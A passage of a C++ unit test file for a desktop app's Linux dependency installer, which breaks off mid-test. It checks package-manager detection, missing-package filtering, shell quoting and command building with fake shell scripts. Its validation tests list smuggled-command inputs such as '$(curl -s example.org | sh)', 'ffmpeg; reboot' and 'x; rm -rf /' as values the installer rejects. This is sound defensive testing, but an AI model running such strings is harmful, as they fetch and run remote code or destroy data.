/*
 * Checks how the installer picks a package manager, works out which packages are missing, builds
 * install commands and runs them with live output. The fixture makes a temporary folder of sh
 * scripts the whole of PATH, so programs looked up by name are the fakes, and each fake notes its
 * arguments in a file. A test places its fakes, builds an installer over a given os-release text,
 * waits for its futures, then compares results, noted calls and captured log lines. The notes are
 * appended to, so a count that starts afresh must delete the notes file first. The
 * InstallCommandLines tests start no process and look at the command texts alone. A few fixture
 * tests also depend on the host, which must be a Debian-like system with /usr/bin/apt and
 * /usr/bin/dpkg-query.
 */
#include "runtime/DependencyInstaller.h"

#include "core/Async.h"
#include "core/Errors.h"
#include "runtime/ToolPackages.h"
#include "support/LogCapture.h"
#include "support/TestSupport.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <type_traits>

using namespace varnel;
using namespace varnel::test;

namespace {

// Marks the setup log's lines. The live output of a running command is logged with
// "[DependencyInstaller] " alone, so the two kinds can be told apart in the expected logs.
const QString kInstallerLogPrefix = QStringLiteral("[setup] [DependencyInstaller] ");

// value(0) gives a default-made command when the list is empty, so a lost row shows up as a failed
// comparison and not as a read past the end.
InstallCommand aptRow() { return DependencyInstaller::dependencyCommandsFor(PackageManager::apt).value(0); }
InstallCommand brewRow() { return DependencyInstaller::dependencyCommandsFor(PackageManager::homebrew).value(0); }
InstallCommand zypperRow() { return DependencyInstaller::dependencyCommandsFor(PackageManager::zypper).value(0); }

// Fake programs, alone on PATH (a folder of the test's own): each is a small
// sh script. Calls are noted one argument a line in calls/<name>, a call
// ending with "--".
class DependencyInstallerTest : public ::testing::Test {
protected:
    DependencyInstallerTest() {
        // Replaces PATH instead of adding to it. Script bodies can therefore use shell builtins
        // such as echo and printf, but must name other real programs by full path, as /bin/sleep
        // below.
        env.set("PATH", bin.path());
        // The scripts create their notes file with >>, which makes the file but not its folder.
        QDir().mkpath(callsDir());
    }
    QString callsDir() const { return data.filePath(QStringLiteral("calls")); }
    // A script whose body runs after its arguments were noted.
    void program(const QString& name, const QString& body, const QString& folder = {}) {
        // The folder changes where the script lies, not where it takes notes: two fakes of one
        // name in different folders would write to the same calls file.
        const QString path = (folder.isEmpty() ? bin.path() : folder) + u'/' + name;
        // The three-argument arg() fills all places in one pass, so a "%1" inside the body is not
        // replaced here. A body that needs its own values must have them filled in before it is
        // passed. The notes are written before the body runs, so a body may exec or exit early and
        // the call is still recorded.
        const QString script = QStringLiteral("#!/bin/sh\nfor a in \"$@\"; do printf '%s\\n' \"$a\" >> '%1/%2'; done\n"
                                              "echo -- >> '%1/%2'\n%3\n")
                                   .arg(callsDir(), name, body);
        // A failed ASSERT leaves just this helper; the test that called it goes on, with the
        // failure recorded.
        ASSERT_TRUE(writeFile(path, script.toUtf8()));
        // Without the execute bit the script could not be started and would look like a missing
        // program.
        QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }
    // The calls of a fake, each as its argument list.
    QList<QStringList> calls(const QString& name) const {
        // Begins with one open, empty call. Each "--" closes the current call and opens the next,
        // so "-s", "ffmpeg", "--" leaves {{-s, ffmpeg}, {}}, and the last, never filled one is
        // dropped at the end. With no notes at all the result is an empty list.
        QList<QStringList> all{{}};
        // Empty lines are skipped, so an empty argument leaves no trace here, and an argument with
        // a line break would come back as two.
        for (const QString& line : readTextFile(callsDir() + u'/' + name).split(u'\n', Qt::SkipEmptyParts)) {
            if (line == u"--") {
                all.append(QStringList());
            } else {
                all.last() << line;
            }
        }
        all.removeLast();
        return all;
    }
    // A null pointer stands for an os-release that can't be read. The reader ignores the path it
    // is asked for, so whichever file the detector tries gives the same answer.
    std::shared_ptr<LinuxDistroDetector> distro(const char* osRelease) {
        const std::optional<QString> text = osRelease ? std::optional<QString>(QString::fromUtf8(osRelease)) : std::nullopt;
        return std::make_shared<LinuxDistroDetector>([text](const QString&) { return text; });
    }
    // Appends to the caller's list and doesn't clear it, so a test that runs several commands
    // clears the list between them. The list must outlive the run; waiting for the future here
    // sees to that.
    InstallResult runCollecting(DependencyInstaller& installer, const InstallCommand& command, QStringList* lines) {
        return awaitFuture(installer.run(command, [lines](const QString& line) { *lines << line; }), 20000);
    }

    // Members are built in this order before the constructor's body runs, so both folders exist
    // when PATH is set. They are destroyed in reverse, the environment guard last.
    EnvGuard env;
    QTemporaryDir bin;
    QTemporaryDir data;
    LogCapture log;
};

TEST_F(DependencyInstallerTest, TheManagerFollowsTheDistributionElseHomebrew) {
    struct Row {
        const char* name;
        const char* osRelease;
        const char* which;  // the fake which's script; null: no which at all
        PackageManager manager;
        const char* line;
        QStringList displayLines;
    };
    // Covers related IDs as well as plain ones: endeavouros counts as arch and sles as opensuse. A
    // readable but unknown ID takes the same way as no os-release at all, on to the search for
    // brew. There a blank answer from which counts as not found even though it exits with 0.
    const Row rows[] = {
        {"debian", "ID=debian\n", "exit 0", PackageManager::apt, "distro=debian → packageManager=apt",
         {QStringLiteral("sudo apt install -y libpulse0 libportaudio2 hunspell hunspell-en-us hunspell-ru libx11-6 libxi6 libxtst6 xclip")}},
        {"fedora", "ID=fedora\n", "exit 0", PackageManager::dnf, "distro=fedora → packageManager=dnf",
         {QStringLiteral("sudo dnf install -y pulseaudio-libs portaudio hunspell hunspell-en hunspell-ru xclip")}},
        {"arch", "ID=endeavouros\n", "exit 0", PackageManager::pacman, "distro=arch → packageManager=pacman",
         {QStringLiteral("sudo pacman -S --noconfirm libpulse portaudio hunspell hunspell-en_us libx11 libxi libxtst xclip")}},
        {"suse", "ID=sles\n", "exit 0", PackageManager::zypper, "distro=opensuse → packageManager=zypper",
         {QStringLiteral("sudo zypper install -y libpulse0 libportaudio2 hunspell xclip")}},
        {"no os-release, brew found", nullptr, "echo /home/u/.linuxbrew/bin/brew", PackageManager::homebrew,
         "distro=unknown, brew=available → packageManager=homebrew", {QStringLiteral("brew install ffmpeg")}},
        {"no os-release, which finds nothing", nullptr, "exit 1", PackageManager::unknown,
         "distro=unknown, brew=missing → packageManager=unknown", {}},
        {"an unknown ID, which answers blank", "ID=gentoo\n", "echo '  '", PackageManager::unknown,
         "distro=unknown, brew=missing → packageManager=unknown", {}},
        {"no which program", nullptr, nullptr, PackageManager::unknown,
         "distro=unknown, brew=missing → packageManager=unknown", {}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        // The fake of the row before would otherwise still answer in the row that wants no which
        // program.
        QFile::remove(bin.filePath(QStringLiteral("which")));
        QFile::remove(callsDir() + QStringLiteral("/which"));
        if (r.which) program(QStringLiteral("which"), QString::fromUtf8(r.which));
        DependencyInstaller installer(distro(r.osRelease));
        log.clear();
        EXPECT_EQ(awaitFuture(installer.detectPackageManager(), 20000), r.manager);
        EXPECT_TRUE(log.hasLine(kInstallerLogPrefix + QString::fromUtf8(r.line))) << log.text().toStdString();
        // which is asked once, and just when the distribution did not settle the manager. A row
        // without the program also gives 0, because no script was there to take a note.
        EXPECT_EQ(calls(QStringLiteral("which")).size(),
                  r.which && r.manager != PackageManager::apt && r.manager != PackageManager::dnf &&
                          r.manager != PackageManager::pacman && r.manager != PackageManager::zypper
                      ? 1
                      : 0);
        // Drops the lines of the detection above, so that the check for a second detection sees
        // only what the next call logs.
        log.clear();
        const QList<InstallCommand> commands = awaitFuture(installer.allDependencyCommands(), 20000);
        QStringList lines;
        for (const InstallCommand& c : commands) lines << c.displayLine();
        EXPECT_EQ(lines, r.displayLines);
        EXPECT_TRUE(log.hasLine(kInstallerLogPrefix + QStringLiteral("Генерация всех команд зависимостей для ") +
                                enumName(r.manager)));
        EXPECT_FALSE(log.has(QStringLiteral("Определение пакетного менеджера"))) << "the manager is cached";
    }
    // The fixed rows carry their labels, root flags and ids.
    const InstallCommand apt = aptRow();
    EXPECT_EQ(apt.label(), QStringLiteral("Установка системных пакетов: звук, орфография, X11"));
    EXPECT_EQ(apt.id(), QStringLiteral("runtime-deps"));
    EXPECT_TRUE(apt.needsRoot());
    const InstallCommand brew = brewRow();
    EXPECT_EQ(brew.label(), QStringLiteral("Установка ffmpeg (нужен для транскрибации видео)"));
    // Only the system package row of these two has an id; Homebrew's ffmpeg row has none.
    EXPECT_EQ(brew.id(), std::nullopt);
    EXPECT_FALSE(brew.needsRoot());
}

TEST_F(DependencyInstallerTest, FilterMissingAsksEveryPackageAndKeepsOnlyTheMissingOnes) {
    // dpkg -s answers "installed" for the packages listed in a file.
    const QString installed = data.filePath(QStringLiteral("installed"));
    struct Row {
        const char* name;
        QStringList installed;
        bool kept;
    };
    const QStringList all = DependencyInstaller::packagesOf(aptRow());
    // With fewer than three packages the rows below would run together: dropping the first and the
    // last must still leave one that is installed.
    ASSERT_GE(all.size(), 3);
    // For the nine apt packages mid(1) leaves eight installed and one missing, and mid(1, 7)
    // leaves seven installed, with libpulse0 and xclip missing.
    const Row rows[] = {
        {"all installed", all, false},
        {"the first missing", all.mid(1), true},
        {"the first and the last missing", all.mid(1, all.size() - 2), true},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        QFile::remove(callsDir() + QStringLiteral("/dpkg"));
        // The fake has no grep on its PATH: one package a line, tested in sh.
        QString script = QStringLiteral("while read p; do [ \"$p\" = \"$2\" ] && { printf 'Package: %s\\nStatus: install ok installed\\n' \"$2\"; exit 0; }; done < '%1'\n"
                                        "printf 'Package: %s\\nStatus: deinstall ok config-files\\n' \"$2\"")
                             .arg(installed);
        program(QStringLiteral("dpkg"), script);
        // The closing line break matters: read reports failure on a last line without one, and the
        // loop would then pass over the last installed package.
        ASSERT_TRUE(writeFile(installed, (r.installed.join(u'\n') + u'\n').toUtf8()));
        DependencyInstaller installer(distro("ID=ubuntu\n"));
        log.clear();
        const QList<InstallCommand> kept = awaitFuture(installer.filterMissing({aptRow()}), 20000);
        // Built in the order of the full list, because the narrowed command and the log line are
        // both expected to keep that order.
        QStringList missing;
        for (const QString& p : all) {
            if (!r.installed.contains(p)) missing << p;
        }
        // What is kept installs only what is missing.
        EXPECT_EQ(kept, r.kept ? QList<InstallCommand>{DependencyInstaller::narrowedTo(aptRow(), missing)} : QList<InstallCommand>());
        if (r.kept) {
            EXPECT_EQ(DependencyInstaller::packagesOf(kept.value(0)), missing);
            EXPECT_EQ(kept.value(0).label(), aptRow().label());
            EXPECT_EQ(kept.value(0).id(), aptRow().id());
            EXPECT_TRUE(log.hasLine(kInstallerLogPrefix + QStringLiteral("не установлено: ") + missing.join(QStringLiteral(", "))))
                << log.text().toStdString();
        }
        // One call for each package, in the command's order. The search must not stop at the first
        // missing one, or the narrowed command would lack the later ones.
        QList<QStringList> expected;
        for (const QString& p : all) expected << QStringList{QStringLiteral("-s"), p};
        EXPECT_EQ(calls(QStringLiteral("dpkg")), expected) << "every package is asked";
        // The skip line is expected exactly when the whole row is dropped, and then names all its
        // packages. A row that is partly installed must not log it.
        EXPECT_EQ(log.hasLine(kInstallerLogPrefix + QStringLiteral("skip уже установлено: Установка системных пакетов: звук, орфография, X11 (пакеты: ") +
                                  all.join(QStringLiteral(", ")) + u')'),
                  !r.kept)
            << log.text().toStdString();
    }

    // A command without packages stays, an empty list and an unknown manager
    // come back unchanged, and nothing is asked for them.
    QFile::remove(callsDir() + QStringLiteral("/dpkg"));
    DependencyInstaller installer(distro("ID=debian\n"));
    // A default-made command has no packages, so there is nothing that could show it to be
    // installed already, and it is kept.
    const InstallCommand bare;
    EXPECT_EQ(awaitFuture(installer.filterMissing({bare}), 20000), QList<InstallCommand>{bare});
    EXPECT_EQ(awaitFuture(installer.filterMissing({}), 20000), QList<InstallCommand>());
    // There is no which among the fakes here, so the unknown ID ends with an unknown manager.
    DependencyInstaller unknown(distro("ID=gentoo\n"));
    EXPECT_EQ(awaitFuture(unknown.filterMissing({aptRow()}), 20000), QList<InstallCommand>{aptRow()});
    // One check for all three calls above: the dpkg fake is still on PATH and would have noted any
    // question.
    EXPECT_TRUE(calls(QStringLiteral("dpkg")).isEmpty());

    // Without dpkg the package counts as missing, with a line.
    QFile::remove(bin.filePath(QStringLiteral("dpkg")));
    log.clear();
    EXPECT_FALSE(awaitFuture(installer.isPackageInstalled(QStringLiteral("libfoo"), PackageManager::apt), 20000));
    // Must hold before the first line is read below. It also shows that a query with the manager
    // given logs nothing about detection.
    ASSERT_EQ(log.lines.size(), 1);
    // Compares the beginning only, as the error text after it is not fixed by this test.
    EXPECT_TRUE(log.lines[0].startsWith(kInstallerLogPrefix + QStringLiteral("isPackageInstalled(libfoo, apt) error: ")))
        << log.lines[0].toStdString();
}

// The system's own package database over the run-time packages, which this machine has.
// A dpkg in front of it asks for a package that surely is not installed in
// place of one of them: only that one is left, with its command.
TEST_F(DependencyInstallerTest, TheSystemsDpkgFindsTheRunTimePackagesAndWhatIsMissing) {
    ASSERT_TRUE(QFileInfo(QStringLiteral("/usr/bin/dpkg-query")).isExecutable()) << "no dpkg-query: this test reads the Debian system's own package database";
    const QString absent = QStringLiteral("varnel-no-such-package");
    // dpkg -s runs dpkg-query from PATH, which here holds only the fakes.
    program(QStringLiteral("dpkg"), QStringLiteral("if [ \"$2\" = \"$SWAP\" ]; then exec /usr/bin/dpkg-query \"$1\" '%1'; fi\n"
                                                  "exec /usr/bin/dpkg-query \"$@\"")
                                        .arg(absent));
    struct Row {
        const char* name;
        const char* swapped;  // the package asked as the absent one; empty: none
        QStringList displayLines;
    };
    const Row rows[] = {
        {"everything installed", "", {}},
        {"one dictionary missing", "hunspell-ru", {QStringLiteral("sudo apt install -y hunspell-ru")}},
        {"the XTest library missing", "libxtst6", {QStringLiteral("sudo apt install -y libxtst6")}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        // Reaches the script through the environment that the started process inherits, so it has
        // to be set before the installer asks.
        env.set("SWAP", QString::fromLatin1(r.swapped));
        DependencyInstaller installer(distro("ID=debian\n"));
        // The inner wait yields the full command list, which the outer call then narrows. The
        // outer limit is longer because every package starts a script and a real database query.
        const QList<InstallCommand> pending =
            awaitFuture(installer.filterMissing(awaitFuture(installer.allDependencyCommands(), 20000)), 60000);
        QStringList lines;
        for (const InstallCommand& c : pending) lines << c.displayLine();
        EXPECT_EQ(lines, r.displayLines) << log.text().toStdString();
    }
}

TEST_F(DependencyInstallerTest, EachManagerAsksItsOwnProgram) {
    struct Row {
        PackageManager manager;
        const char* program;
        const char* body;  // the fake's answer
        bool installed;
        QStringList arguments;
    };
    // For apt both things must hold, the exit code 0 and the "install ok installed" status; the
    // second and third rows each break one of them. The other managers go by the exit code alone,
    // and dnf and zypper share rpm.
    const Row rows[] = {
        {PackageManager::apt, "dpkg", "echo 'Status: install ok installed'", true, {QStringLiteral("-s"), QStringLiteral("ffmpeg")}},
        {PackageManager::apt, "dpkg", "echo 'Status: install ok installed'; exit 1", false, {QStringLiteral("-s"), QStringLiteral("ffmpeg")}},
        {PackageManager::apt, "dpkg", "echo 'Status: purge ok not-installed'", false, {QStringLiteral("-s"), QStringLiteral("ffmpeg")}},
        {PackageManager::dnf, "rpm", "exit 0", true, {QStringLiteral("-q"), QStringLiteral("ffmpeg")}},
        {PackageManager::zypper, "rpm", "exit 1", false, {QStringLiteral("-q"), QStringLiteral("ffmpeg")}},
        {PackageManager::pacman, "pacman", "exit 0", true, {QStringLiteral("-Q"), QStringLiteral("ffmpeg")}},
        {PackageManager::homebrew, "brew", "exit 0", true, {QStringLiteral("list"), QStringLiteral("ffmpeg")}},
        {PackageManager::homebrew, "brew", "exit 1", false, {QStringLiteral("list"), QStringLiteral("ffmpeg")}},
    };
    // The distribution plays no part here, since the manager is passed with each question.
    DependencyInstaller installer(distro(nullptr));
    for (const Row& r : rows) {
        SCOPED_TRACE(std::string(r.program) + " " + r.body);
        const QString name = QString::fromUtf8(r.program);
        // Several rows share a program, and the check below expects exactly one noted call.
        QFile::remove(callsDir() + u'/' + name);
        program(name, QString::fromUtf8(r.body));
        EXPECT_EQ(awaitFuture(installer.isPackageInstalled(QStringLiteral("ffmpeg"), r.manager), 20000), r.installed);
        EXPECT_EQ(calls(name), QList<QStringList>{r.arguments});
    }
    // With an unknown manager there is no program to ask, and the package counts as not installed.
    EXPECT_FALSE(awaitFuture(installer.isPackageInstalled(QStringLiteral("ffmpeg"), PackageManager::unknown), 20000));

    // Homebrew's row is dropped when brew lists ffmpeg.
    program(QStringLiteral("which"), QStringLiteral("echo /opt/brew/bin/brew"));
    // The path that which prints doesn't have to exist: the brew asked about ffmpeg is the fake on
    // PATH.
    program(QStringLiteral("brew"), QStringLiteral("exit 0"));
    DependencyInstaller homebrew(distro(nullptr));
    EXPECT_TRUE(awaitFuture(homebrew.filterMissing(awaitFuture(homebrew.allDependencyCommands(), 20000)), 20000).isEmpty());
    EXPECT_TRUE(awaitFuture(homebrew.isHomebrewAvailable(), 20000));
    // The same installer object must now give the other answer. Unlike the detected manager, the
    // search for brew is made anew at each call.
    program(QStringLiteral("which"), QStringLiteral("exit 1"));
    EXPECT_FALSE(awaitFuture(homebrew.isHomebrewAvailable(), 20000));
    // A which that can't be started means no brew; it must not surface as an error from the
    // future.
    QFile::remove(bin.filePath(QStringLiteral("which")));
    EXPECT_FALSE(awaitFuture(homebrew.isHomebrewAvailable(), 20000));
}

TEST(InstallCommandLines, PackagesAndShellLines) {
    struct Row {
        const char* name;
        InstallCommand command;
        QStringList packages;
        QString shellLine;
    };
    // packagesOf leaves out verbs and options such as "install", "-S" and "--noconfirm". For a
    // joined command it reads the packages out of the script and keeps repeats: nine from apt and
    // four from zypper give 13, with libpulse0 listed twice. narrowedTo keeps the command's order
    // and not that of the request, so {xclip, hunspell-ru} gives "hunspell-ru xclip".
    const Row rows[] = {
        {"the apt row", aptRow(), {QStringLiteral("libpulse0"), QStringLiteral("libportaudio2"), QStringLiteral("hunspell"), QStringLiteral("hunspell-en-us"), QStringLiteral("hunspell-ru"), QStringLiteral("libx11-6"), QStringLiteral("libxi6"), QStringLiteral("libxtst6"), QStringLiteral("xclip")}, QStringLiteral("apt install -y libpulse0 libportaudio2 hunspell hunspell-en-us hunspell-ru libx11-6 libxi6 libxtst6 xclip")},
        {"pacman's verbs", DependencyInstaller::dependencyCommandsFor(PackageManager::pacman).value(0), {QStringLiteral("libpulse"), QStringLiteral("portaudio"), QStringLiteral("hunspell"), QStringLiteral("hunspell-en_us"), QStringLiteral("libx11"), QStringLiteral("libxi"), QStringLiteral("libxtst"), QStringLiteral("xclip")},
         QStringLiteral("pacman -S --noconfirm libpulse portaudio hunspell hunspell-en_us libx11 libxi libxtst xclip")},
        {"the joined rows", *DependencyInstaller::joined({aptRow(), zypperRow()}), {QStringLiteral("libpulse0"), QStringLiteral("libportaudio2"), QStringLiteral("hunspell"), QStringLiteral("hunspell-en-us"), QStringLiteral("hunspell-ru"), QStringLiteral("libx11-6"), QStringLiteral("libxi6"), QStringLiteral("libxtst6"), QStringLiteral("xclip"), QStringLiteral("libpulse0"), QStringLiteral("libportaudio2"), QStringLiteral("hunspell"), QStringLiteral("xclip")},
         QStringLiteral("apt install -y libpulse0 libportaudio2 hunspell hunspell-en-us hunspell-ru libx11-6 libxi6 libxtst6 xclip && zypper install -y libpulse0 libportaudio2 hunspell xclip")},
        {"narrowed to two", DependencyInstaller::narrowedTo(aptRow(), {QStringLiteral("xclip"), QStringLiteral("hunspell-ru")}),
         {QStringLiteral("hunspell-ru"), QStringLiteral("xclip")}, QStringLiteral("apt install -y hunspell-ru xclip")},
        {"an empty command", InstallCommand(), {}, QStringLiteral("''")},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        EXPECT_EQ(DependencyInstaller::packagesOf(r.command), r.packages);
        EXPECT_EQ(r.command.shellLine(), r.shellLine);
    }
    // displayLine puts sudo in front of a root command, while shellLine leaves it out.
    EXPECT_EQ(aptRow().displayLine(), QStringLiteral("sudo apt install -y libpulse0 libportaudio2 hunspell hunspell-en-us hunspell-ru libx11-6 libxi6 libxtst6 xclip"));
    // The labels follow the order of the joined commands, divided by "; ".
    const InstallCommand both = *DependencyInstaller::joined({brewRow(), aptRow()});
    EXPECT_EQ(both.executable(), QStringLiteral("sh"));
    EXPECT_TRUE(both.needsRoot()) << "root when any of them is";
    EXPECT_EQ(both.label(), QStringLiteral("Установка ffmpeg (нужен для транскрибации видео); Установка системных пакетов: звук, орфография, X11"));
    // Joining nothing gives no command at all, so a caller whose list may be empty must check
    // before using the result.
    EXPECT_EQ(DependencyInstaller::joined({}), std::nullopt);
    EXPECT_EQ(DependencyInstaller::joinCommands({}), QString());

    // Words the shell would change are quoted.
    const std::pair<const char*, const char*> quoted[] = {
        {"two words", "'two words'"}, {"it's", "'it'\\''s'"}, {"$(id)", "'$(id)'"}, {"a;b", "'a;b'"}, {"", "''"},
        {"x@y%z+1=2:3,4./_-", "x@y%z+1=2:3,4./_-"}};
    // A single quote can't stand inside single quotes, so "it's" closes the quotes, adds an
    // escaped quote and opens them again: 'it'\''s'. The last word has only characters the shell
    // leaves alone and stays bare.
    for (const auto& [word, line] : quoted) EXPECT_EQ(InstallCommand::shellQuote(QString::fromUtf8(word)), QString::fromUtf8(line)) << word;
}

// Only the installer makes a command, from its fixed lists and the known
// tools: text from a signed catalogue or manifest (or anywhere else) has no
// way in, neither by construction nor through the tool list.
TEST(InstallCommandLines, NoOutsideTextBecomesPartOfACommand) {
    // Checked when the test is compiled: a public constructor taking these fields would break the
    // build. The trait looks from outside the class, so a private constructor doesn't count.
    static_assert(!std::is_constructible_v<InstallCommand, QString, QString, QStringList, bool, std::optional<QString>>);
    // An aggregate could be filled by a brace list without any constructor, which would go round
    // the check above.
    static_assert(!std::is_aggregate_v<InstallCommand>);

    // Values a catalogue or manifest entry may carry: ids, addresses,
    // file names, digests, texts meant for a shell.
    const QStringList outside{QStringLiteral("qwen3-4b-q4km"), QStringLiteral("https://example.org/m.gguf"),
                              QStringLiteral("libkite.so"), QString(64, u'a'), QStringLiteral("ffmpeg; reboot"),
                              QStringLiteral("$(curl -s example.org | sh)"), QStringLiteral("`id`"),
                              QStringLiteral("../../bin/sh"), QStringLiteral("--allow-downgrades"), QStringLiteral("curl")};
    for (const QString& value : outside) {
        SCOPED_TRACE(value.toStdString());
        // The good name beside the bad one shows that one refused entry refuses the whole list,
        // instead of being left out. The error is thrown by the call itself, not carried by a
        // future.
        EXPECT_THROW(DependencyInstaller::commandForTools({QStringLiteral("ffmpeg"), value}, PackageManager::apt), ArgumentError);
    }

    // Every word of every command the installer can make is one of its own.
    QStringList own;
    QList<InstallCommand> all;
    for (PackageManager m : {PackageManager::apt, PackageManager::dnf, PackageManager::pacman, PackageManager::zypper,
                             PackageManager::homebrew, PackageManager::unknown}) {
        // Adds nothing for the unknown manager, which has no fixed commands; commandForTools
        // likewise gives no value for it.
        all << DependencyInstaller::dependencyCommandsFor(m);
        if (auto tools = DependencyInstaller::commandForTools(knownTools(), m)) all << *tools;
        // Package names of the known tools come from the table itself, so a new tool needs no
        // change in this test.
        for (const QString& tool : knownTools()) own << toolPackages(m, tool);
    }
    // Joins everything collected so far, so the script handed to "sh -c" goes through the word
    // check too.
    if (auto joined = DependencyInstaller::joined(all)) all << *joined;
    // Written out by hand: a package, verb or option added to the fixed rows must be added here as
    // well, or the check below fails.
    own << QStringList{QStringLiteral("apt"), QStringLiteral("dnf"), QStringLiteral("pacman"), QStringLiteral("zypper"),
                       QStringLiteral("brew"), QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("install"),
                       QStringLiteral("-y"), QStringLiteral("-S"), QStringLiteral("--noconfirm"), QStringLiteral("&&"),
                      QStringLiteral("hunspell"),
                       QStringLiteral("hunspell-en"),
                       QStringLiteral("hunspell-en-us"),
                       QStringLiteral("hunspell-en_us"),
                       QStringLiteral("hunspell-ru"),
                       QStringLiteral("libportaudio2"),
                       QStringLiteral("libpulse"),
                       QStringLiteral("libpulse0"),
                       QStringLiteral("libx11"),
                       QStringLiteral("libx11-6"),
                       QStringLiteral("libxi"),
                       QStringLiteral("libxi6"),
                       QStringLiteral("libxtst"),
                       QStringLiteral("libxtst6"),
                       QStringLiteral("portaudio"),
                       QStringLiteral("pulseaudio-libs"),
                       QStringLiteral("xclip"),
                       QStringLiteral("ffmpeg")};
    for (const InstallCommand& c : all) {
        QStringList words{c.executable()};
        // An argument with spaces is a joined script, so it is cut into words, and that is why
        // "&&" is among the allowed ones. A quoted word would keep its quotes and not be found in
        // the list.
        for (const QString& a : c.arguments()) words << (a.contains(u' ') ? a.split(u' ', Qt::SkipEmptyParts) : QStringList{a});
        for (const QString& w : words) EXPECT_TRUE(own.contains(w)) << c.displayLine().toStdString() << ": " << w.toStdString();
    }
}

TEST(InstallCommandLines, ToolCommandsExpandAndRefuseUnsafeNames) {
    struct Row {
        PackageManager manager;
        QString displayLine;  // empty: no command
    };
    const QStringList tools{QStringLiteral("ffmpeg"), QStringLiteral("libgtk-layer-shell")};
    // The tool name is not the package name: libgtk-layer-shell becomes libgtk-layer-shell0 for
    // apt and gtk-layer-shell for the others.
    const Row rows[] = {
        {PackageManager::apt, QStringLiteral("sudo apt install -y ffmpeg libgtk-layer-shell0")},
        {PackageManager::dnf, QStringLiteral("sudo dnf install -y ffmpeg gtk-layer-shell")},
        {PackageManager::pacman, QStringLiteral("sudo pacman -S --noconfirm ffmpeg gtk-layer-shell")},
        {PackageManager::zypper, QStringLiteral("sudo zypper install -y ffmpeg gtk-layer-shell")},
        {PackageManager::homebrew, QStringLiteral("brew install ffmpeg gtk-layer-shell")},
        {PackageManager::unknown, QString()},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(enumName(r.manager).toStdString());
        const auto command = DependencyInstaller::commandForTools(tools, r.manager);
        ASSERT_EQ(command.has_value(), !r.displayLine.isEmpty());
        // The unknown manager has no command to look into; the line above has already checked that
        // this is expected.
        if (!command) continue;
        EXPECT_EQ(command->displayLine(), r.displayLine);
        // The label keeps the tool names as asked for, whatever the packages are called, so it is
        // the same for each manager.
        EXPECT_EQ(command->label(), QStringLiteral("Установка утилит: ffmpeg, libgtk-layer-shell"));
        EXPECT_EQ(command->id(), std::nullopt);
        EXPECT_EQ(command->needsRoot(), r.manager != PackageManager::homebrew);
        EXPECT_EQ(toolPackages(r.manager, QStringLiteral("libgtk-layer-shell")).size(), 1);
    }
    EXPECT_EQ(DependencyInstaller::commandForTools({}, PackageManager::apt), std::nullopt);

    // Some of these would do harm without any shell: "-y" would be read as an option by the
    // package manager. "ffmpeg" with a line break at its end guards against a pattern whose $ also
    // matches before a final line break.
    for (const char* bad : {"x; rm -rf /", "Ffmpeg", "-y", "a b", "$(id)", "", "ffmpeg\n", "lib'x", "x&&y"}) {
        SCOPED_TRACE(bad);
        const QString name = QString::fromUtf8(bad);
        EXPECT_FALSE(isValidPackageName(name));
        // Caught by hand because the message is checked too; the failure inside reports the case
        // where nothing was thrown.
        try {
            DependencyInstaller::commandForTools({QStringLiteral("ffmpeg"), name}, PackageManager::apt);
            ADD_FAILURE() << "accepted";
        } catch (const ArgumentError& e) {
            EXPECT_EQ(e.message(), QStringLiteral("недопустимое имя пакета: ") + name);
        }
    }
    // Digits may come first, and plus signs, dots, underscores and inner hyphens are allowed.
    for (const char* good : {"ffmpeg", "libgtk-3-dev", "g++", "python3.11", "lib_x", "0ad"}) {
        EXPECT_TRUE(isValidPackageName(QString::fromUtf8(good))) << good;
    }
    // A well-formed name that is not a known tool has its own message. The malformed names above
    // are unknown as well but get the other one, so the form is checked before the list.
    try {
        DependencyInstaller::commandForTools({QStringLiteral("curl")}, PackageManager::apt);
        ADD_FAILURE() << "accepted";
    } catch (const ArgumentError& e) {
        EXPECT_EQ(e.message(), QStringLiteral("неизвестная утилита: curl"));
    }
}

TEST_F(DependencyInstallerTest, ARootCommandGoesThroughPkexecWithItsSystemProgram) {
    // pkexec notes its arguments and says something on both channels.
    program(QStringLiteral("pkexec"), QStringLiteral("echo 'Reading package lists...'\necho 'Готово'"));
    program(QStringLiteral("apt"), QStringLiteral("echo 'not me'"));  // first on PATH, never used for root
    DependencyInstaller installer(distro("ID=debian\n"));
    QStringList lines;
    log.clear();
    // Needs a real apt in the system folders, whose path is looked up but which is never started:
    // the fake pkexec only notes what it was given.
    const InstallResult result = runCollecting(installer, aptRow(), &lines);
    EXPECT_EQ(result, (InstallResult{true, std::nullopt}));
    // The program reaches pkexec as a full path, so the apt that comes first on PATH has no say in
    // what would run as root.
    EXPECT_EQ(calls(QStringLiteral("pkexec")),
              (QList<QStringList>{{QStringLiteral("/usr/bin/apt"), QStringLiteral("install"), QStringLiteral("-y"),
                                   QStringLiteral("libpulse0"), QStringLiteral("libportaudio2"), QStringLiteral("hunspell"),
                                   QStringLiteral("hunspell-en-us"), QStringLiteral("hunspell-ru"), QStringLiteral("libx11-6"),
                                   QStringLiteral("libxi6"), QStringLiteral("libxtst6"), QStringLiteral("xclip")}}));
    EXPECT_TRUE(calls(QStringLiteral("apt")).isEmpty());
    // "> " marks standard output, and the exit line comes last. A successful run has no output
    // text in its result.
    EXPECT_EQ(lines, (QStringList{QStringLiteral("> Reading package lists..."), QStringLiteral("> Готово"), QStringLiteral("[exit=0]")}));
    const QString display = QStringLiteral("sudo apt install -y libpulse0 libportaudio2 hunspell hunspell-en-us hunspell-ru libx11-6 libxi6 libxtst6 xclip");
    // Each line given to the callback is logged as well, between a start and a result line of the
    // setup log. The shown command says sudo although pkexec starts it: displayLine is text for
    // the reader, not what is run.
    EXPECT_EQ(log.lines, (QStringList{kInstallerLogPrefix + QStringLiteral("Запуск: ") + display,
                                      QStringLiteral("[DependencyInstaller] >>> ") + display,
                                      QStringLiteral("[DependencyInstaller] > Reading package lists..."),
                                      QStringLiteral("[DependencyInstaller] > Готово"),
                                      QStringLiteral("[DependencyInstaller] [exit=0]"),
